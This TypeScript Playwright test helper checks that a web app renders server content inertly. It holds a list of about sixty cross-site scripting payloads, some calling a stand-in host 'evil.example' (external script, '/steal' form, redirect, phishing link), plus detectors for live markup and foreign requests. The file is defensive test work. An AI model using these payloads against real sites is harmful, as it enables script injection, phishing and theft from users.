import type { BrowserContext, Page } from '@playwright/test'

/**
 * Hostile texts for the content the server sends: each tries to run script in the app's page
 * (calling the canary `__kx`, opening a dialog), to take the page elsewhere or to reach another
 * host. Shown as text, as every field must be, or as rich text through the sanitiser, none of
 * them may do anything.
 */
export const FOREIGN_HOST = 'evil.example'
const E = `https://${FOREIGN_HOST}`

export const VECTORS: readonly string[] = [
  // script elements
  `<script>__kx(1)</script>`,
  `<SCRIPT>__kx(2)</SCRIPT>`,
  `<script src="${E}/x.js"></script>`,
  `<scr<script>ipt>__kx(4)</scr</script>ipt>`,
  `"><script>__kx(5)</script>`,
  `'><script>__kx(6)</script>`,
  `</title><script>__kx(7)</script>`,
  `</textarea><script>__kx(8)</script>`,
  `<script type="module">__kx(9)</script>`,
  `<script>alert(10)</script>`,
  // handlers on pictures, svg and the body
  `<img src=x onerror=__kx(11)>`,
  `<IMG SRC=x OnErRoR=__kx(12)>`,
  `<img src="x" onerror="alert(13)">`,
  `<img src=x onerror="&#95;&#95;kx(14)">`,
  `<img/src=x/onerror=__kx(15)>`,
  `<svg onload=__kx(16)>`,
  `<svg><script>__kx(17)</script></svg>`,
  `<svg><animate onbegin=__kx(18) attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:__kx(19)"><text x="20" y="20">tap</text></a></svg>`,
  `<body onload=__kx(20)>`,
  `<details open ontoggle=__kx(21)>`,
  `<video><source onerror=__kx(22)></video>`,
  `<audio src=x onerror=__kx(23)>`,
  `<input autofocus onfocus=__kx(24)>`,
  `<marquee onstart=__kx(25)>x</marquee>`,
  `<div onmouseover=__kx(26) style="position:fixed;inset:0">x</div>`,
  `<object data="javascript:__kx(27)"></object>`,
  `<embed src="javascript:__kx(28)">`,
  // links and addresses
  `javascript:__kx(29)`,
  `JaVaScRiPt:__kx(30)`,
  ` javascript:__kx(31)`,
  `<a href="javascript:__kx(32)">点此</a>`,
  `<a href="jav&#x09;ascript:__kx(33)">点此</a>`,
  `<a href="data:text/html,<script>__kx(34)</script>">点此</a>`,
  `data:text/html;base64,PHNjcmlwdD5fX2t4KDM1KTwvc2NyaXB0Pg==`,
  `<a href="${E}/phish" target="_top">点此</a>`,
  `<meta http-equiv="refresh" content="0;url=${E}/">`,
  `<base href="${E}/">`,
  `<form action="${E}/steal"><button>提交</button></form>`,
  // frames
  `<iframe src="javascript:__kx(40)"></iframe>`,
  `<iframe srcdoc="<script>parent.__kx(41)</script>"></iframe>`,
  `<iframe src="${E}/frame"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.__kx(43)&gt;"></iframe>`,
  // style and css
  `<style>@import "${E}/x.css";</style>`,
  `<style>body{background:url(${E}/bg.png)}</style>`,
  `<div style="background:url(${E}/bg.png)">x</div>`,
  `<link rel="stylesheet" href="${E}/x.css">`,
  `<img src="${E}/pixel.png">`,
  `<div style="width:expression(__kx(49))">x</div>`,
  // entity-encoded, mixed case, broken markup
  `&lt;script&gt;__kx(50)&lt;/script&gt;`,
  `&#60;img src=x onerror=__kx(51)&#62;`,
  `<img src=x onerror=__kx(52)//`,
  `<<img src=x onerror=__kx(53)>>`,
  `<img src="x` + '`' + ` onerror=__kx(54)>`,
  `<!--<img src="--><img src=x onerror=__kx(55)//">`,
  `<noscript><p title="</noscript><img src=x onerror=__kx(56)>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=__kx(57)>`,
  `<svg></p><style><a id="</style><img src=x onerror=__kx(58)>">`,
  `{{constructor.constructor('__kx(59)')()}}`,
  `\${__kx(60)}`,
  `\u202e<img src=x onerror=__kx(61)>`,
  `%3Cscript%3E__kx(62)%3C/script%3E`,
]

/** All vectors in one text, for the fields a screen shows only one of. */
export const ALL_IN_ONE = VECTORS.join(' ')

export interface Findings {
  canary: string[]
  dialogs: string[]
  foreign: string[]
  violations: string[]
  navigations: string[]
  popups: string[]
  /** live markup of a vector found in the page: handlers, scripts, frames, links to script */
  markup: string[]
}

/**
 * Blocked reports that cannot mean a vector ran: a picture or sound address that is not a web
 * address (a text shown where a picture goes) is refused by the policy and never loaded.
 */
const HARMLESS = /^(img-src|media-src) (javascript|data|about)\b/

/** The app's own script and frames carry none of these; a vector that got in alive does. */
export async function liveMarkup(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = []
    const bad = /^\s*(javascript|vbscript|data):/i
    for (const frame of [document, ...[...document.querySelectorAll('iframe')].map((f) => f.contentDocument).filter((d): d is Document => !!d)]) {
      for (const el of frame.querySelectorAll('*')) {
        for (const a of el.getAttributeNames()) {
          const v = el.getAttribute(a) ?? ''
          if (/^on/i.test(a) || a === 'srcdoc' || (/^(href|src|xlink:href|action|formaction|data)$/i.test(a) && bad.test(v) && el.tagName !== 'IMG')) {
            found.push(`<${el.tagName.toLowerCase()} ${a}="${v.slice(0, 60)}">`)
          }
        }
        const tag = el.tagName.toLowerCase()
        if (tag === 'base' || tag === 'object' || tag === 'embed' || (tag === 'meta' && el.getAttribute('http-equiv'))) {
          if (!(tag === 'meta' && el.getAttribute('http-equiv') === 'Content-Security-Policy')) found.push(`<${tag}>`)
        }
        if (tag === 'script') {
          const src = el.getAttribute('src') ?? ''
          if (!src || new URL(src, location.href).origin !== location.origin) found.push(`<script ${src.slice(0, 60)}>${el.textContent?.slice(0, 60)}`)
        }
      }
    }
    return found
  })
}

/**
 * Watches a context for hostile content doing anything: the canary called, a dialog, a
 * request to another host, a Content-Security-Policy violation (the policy forbids inline
 * script, so markup that reached the page alive shows up there even where it was stopped),
 * the page taken to another address, a window opened.
 */
export async function watch(context: BrowserContext, page: Page, appOrigin: string): Promise<Findings> {
  const f: Findings = { canary: [], dialogs: [], foreign: [], violations: [], navigations: [], popups: [], markup: [] }
  await context.exposeBinding('__kxReport', (_src, kind: 'canary' | 'violation', text: string) => {
    if (kind === 'canary') f.canary.push(text)
    else if (!HARMLESS.test(text)) f.violations.push(text)
  })
  await context.addInitScript(() => {
    const report = (window as unknown as { __kxReport: (k: string, t: string) => void }).__kxReport
    ;(window as unknown as { __kx: (n: unknown) => void }).__kx = (n) => report('canary', String(n))
    document.addEventListener('securitypolicyviolation', (e) => {
      report('violation', `${e.violatedDirective} ${e.blockedURI} ${e.sample}`)
    })
  })
  page.on('dialog', (d) => {
    f.dialogs.push(`${d.type()}: ${d.message()}`)
    void d.dismiss().catch(() => {})
  })
  context.on('page', (p) => {
    if (p !== page) f.popups.push(p.url())
  })
  await context.route((url) => url.hostname === FOREIGN_HOST, (route) => {
    f.foreign.push(route.request().url())
    void route.abort()
  })
  page.on('framenavigated', (frame) => {
    if (frame !== page.mainFrame()) return
    const url = frame.url()
    if (url !== 'about:blank' && !url.startsWith(appOrigin)) f.navigations.push(url)
  })
  return f
}

export const nothingHappened = (f: Findings) => Object.values(f).every((list) => list.length === 0)
